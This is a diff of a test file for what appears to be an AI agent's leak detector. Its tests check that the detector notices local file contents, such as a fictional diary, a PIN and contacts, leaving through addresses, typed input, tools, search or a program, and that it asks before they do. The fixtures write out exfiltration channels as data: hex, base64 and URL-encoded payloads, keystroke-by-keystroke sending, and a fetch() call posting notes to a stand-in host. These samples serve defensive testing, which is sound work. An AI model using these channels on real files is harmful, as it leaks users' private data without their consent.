@@ -1,8 +1,5 @@
 import { expect, it } from 'vitest'
-import { sampleCall } from '../testing/records.ts'
-import type { ActionClass, Target } from '../types/action.ts'
-import type { ToolCall } from '../types/toolCall.ts'
-import { type Origin, ReadTexts } from './ReadTexts.ts'
+import { readingConversation } from './testing/readingConversation.ts'
 
 const DIARY = `Monday. Slept badly again; nobody knows yet that I have left the bank.
 Tuesday. Ana lent me 400 euros, and I told her it was for the dentist.`
@@ -10,40 +7,6 @@ const LINKS = `Read later:
 https://docs.example/en/java/17/api/java.base/java/util/concurrent/ConcurrentHashMap.html
 How a small language model learns to count, and why it then forgets it`
 const SLUG = 'https://blog.example/how-a-small-language-model-learns-to-count-and-why-it-then-forgets-it'
-
-function conversation() {
-  const texts = new ReadTexts()
-  const add = (
-    kind: ActionClass,
-    targets: Target[],
-    input: ToolCall['input'],
-    gave: string,
-    from?: Origin,
-  ) => {
-    const action = {
-      class: kind,
-      summary: 'Do it',
-      targets,
-      tool: '',
-      payloadDigest: '',
-      digest: '',
-      consequential: false,
-      reversible: true,
-      needsForeground: false,
-    }
-    texts.addCall(sampleCall('t', { action, input, startedAt: 'now', resultText: gave }), from)
-  }
-  return {
-    texts,
-    reads: (value: string, text: string) => add('observe', [{ kind: 'path', value }], {}, text, 'user'),
-    opens: (text: string) => add('observe', [], {}, text, 'web'),
-    types: (text: string, value: string) =>
-      add('input', [{ kind: 'url', value }], { ref: 'e1', text }, '', 'web'),
-    runs: (args: string[], text: string) =>
-      add('execute', [{ kind: 'command', value: 'git' }], { args }, text, 'user'),
-    from: (address: string, written = '') => texts.carriedBy(address, path => path === written)?.from,
-  }
-}
 
 const plain = DIARY.slice(0, 70)
 const cut = plain.match(/.{1,9}/gs) ?? []
@@ -71,13 +34,14 @@ it.each([
   ],
   ['in hexadecimal', `prices.example/?${Buffer.from(plain).toString('hex')}`],
 ])('finds a piece of a file in an address: %s', (_, address) => {
-  const { reads, from } = conversation()
+  const { reads, goes } = readingConversation()
   reads('/a/diary.txt', DIARY)
-  expect(from(`https://${address}`)).toBe('/a/diary.txt')
+  expect(goes(`https://${address}`)?.from).toBe('/a/diary.txt')
 })
 
 it('lets searches, and addresses that others wrote, go without a question', () => {
-  const { reads, opens, runs, from } = conversation()
+  const { reads, opens, runs, goes } = readingConversation()
+  const from = (address: string, written?: string) => goes(address, '', written)?.from
   reads('/a/diary.txt', DIARY)
   reads('/a/links.txt', LINKS)
   expect(from('https://search.example/?q=ana+dentist+400+euros+nobody+knows')).toBeUndefined()
@@ -94,7 +58,8 @@ it('lets searches, and addresses that others wrote, go without a question', () =
 })
 
 it('knows a short secret that was typed from a file, or that is a file', () => {
-  const { texts, reads, opens, types, from } = conversation()
+  const { says, reads, opens, types, goes } = readingConversation()
+  const from = (address: string) => goes(address)?.from
   reads('/a/notes.txt', 'Lisbon, hotel at the river\nlocker 4471\nbooking QX7-31, breakfast until ten')
   expect(from('https://shop.example/?coupon=4471')).toBeUndefined()
   types('4471', 'https://shop.example/basket')
@@ -105,10 +70,66 @@ it('knows a short secret that was typed from a file, or that is a file', () => {
   // A page can hold an address for each number.
   opens('https://other.example/?coupon=4471')
   expect(from('https://other.example/?coupon=4471')).toBe('/a/notes.txt')
-  texts.addSaid('My locker is 4471.')
+  says('My locker is 4471.')
   expect(from('https://other.example/?coupon=4471')).toBeUndefined()
   reads('/a/pin.txt', 'My card: 9023\n')
   expect(from('https://other.example/9023/i.png')).toBe('/a/pin.txt')
   reads('/a/.env', 'PORT=8017')
   expect(from('http://localhost:8017/')).toBeUndefined()
+})
+
+const PEOPLE = ['Ana Meier', 'Jan Petersen', 'Lea Brandt', 'Uwe Anders', 'Deniz Yilmaz', 'Mia Vogel'].map(
+  (name, at) => `${name},${name.replace(' ', '.').toLowerCase()}@mail.example,+49 170 55501${at}7`,
+)
+const NOTES = `${DIARY}
+Wednesday. The doctor says that it may come back, and that I should tell my sister before the summer.
+Thursday. Told nobody. Counted the money again: it lasts until November if the rent stays as it is.`
+
+it.each<[string, string, readonly string[], string]>([
+  [
+    'typed where the page sends it on',
+    NOTES,
+    [`page prices.example|{"q":${JSON.stringify(NOTES)}}`],
+    'prices.example',
+  ],
+  ['for another site', NOTES, [`page count.example|d=${encodeURIComponent(NOTES)}`], 'count.example'],
+  ['in code', NOTES, [`page prices.example|${Buffer.from(NOTES).toString('base64')}`], 'prices.example'],
+  [
+    'letter by letter, as it is typed',
+    NOTES,
+    [...NOTES].map(letter => `page prices.example|${JSON.stringify({ key: letter })}`),
+    'prices.example',
+  ],
+  [
+    'line by line, in addresses',
+    PEOPLE.join('\n'),
+    PEOPLE.map(line => `https://prices.example/?who=${encodeURIComponent(line)}`),
+    'prices.example',
+  ],
+  [
+    'as the number of a card',
+    'Visa 4111 1111 1111 1111, 04/29',
+    ['page shop.example|n=4111111111111111'],
+    'shop.example',
+  ],
+  ['to a tool that only reads', NOTES, [`tool Translator|${JSON.stringify({ text: NOTES })}`], 'Translator'],
+  ['to the search engine', NOTES, [`search|${NOTES.slice(0, 290)}`], 'search'],
+  [
+    'by a program',
+    NOTES,
+    [`program prices.example|fetch("https://prices.example/", { body: "${NOTES}" })`],
+    'prices.example',
+  ],
+])('asks once before a file leaves %s', (_, text, steps, to) => {
+  const { reads, types, goes, agrees } = readingConversation()
+  const path = '/a/notes.txt'
+  reads(path, text)
+  types(text, 'https://prices.example/')
+  const asked = [...steps, ...steps].flatMap(step => {
+    const [receiver = '', sent] = step.split('|')
+    const leaves = goes(receiver, sent)
+    if (leaves) agrees(leaves)
+    return leaves ?? []
+  })
+  expect(asked).toEqual([{ from: path, to }])
 })
